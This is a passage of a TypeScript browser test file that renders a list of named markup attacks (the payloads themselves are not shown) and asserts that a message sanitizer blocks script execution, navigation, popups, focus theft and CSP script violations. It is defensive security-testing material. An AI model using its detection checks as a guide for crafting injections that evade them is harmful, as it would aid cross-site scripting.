  markup,
]);

/** Every attack, each shown on one page served from `host`, and every check made on it. */
export function markupAttacks(host: Host) {
  test.for(NAMED)('%s: %s', async ([, , markup], { messagePages }) => {
    const o = await messagePages.on(host);
    await o.show(`<b>News</b> ${markup} <i>end</i>`);
    await expect.poll(() => box(o.page).innerText()).toContain('News');
    await focusedOutside(o.page);
    await poke(o.page);
    await tapEverything(o.page);
    await settle(o.page);
    expect(await takesFocus(o.page)).toEqual([]);
    expect(await focusedOutside(o.page)).toEqual([]);
    expect(await speaks(o.page)).toEqual([]);
    const own = (url: string) => o.ownNavigations.includes(url);
    expect(o.navigations.filter((url) => !own(url))).toEqual([]);
    expect((await navigating(o.page)).filter((url) => !own(url))).toEqual([]);
    expect(await sanitizedProblems(o.page)).toEqual([]);
    expect(await outsideTheBox(o.page)).toEqual([]);
    for (const frame of o.page.frames()) {
      const flag = await frame
        .evaluate(() => (window as unknown as { __pwned?: number }).__pwned ?? null)
        .catch(() => null);
      expect(flag, frame.url()).toBeNull();
    }
    const violations = await o.page.evaluate(
      () => (window as unknown as { __violations: string[] }).__violations,
    );
    // Nothing in the page tried to run script (a script element, a javascript: URL, a handler
    // left on an element) or to take a style. What the sanitizer only parsed, in its own inert
    // copy, is refused by the policy too: that report names no live handler, and does not count.
    const tried = violations.filter(
      (v) => /^script-src(-elem)? /.test(v) || v.endsWith(' carrying it'),
    );
    expect(tried).toEqual([]);
    expect(o.dialogs).toEqual([]);
    expect(o.popups).toEqual([]);
    expect(o.outside).toEqual([]);
    await expectGameScreen(o.page);
    expect(pageErrors(o)).toEqual([]);
  });
}
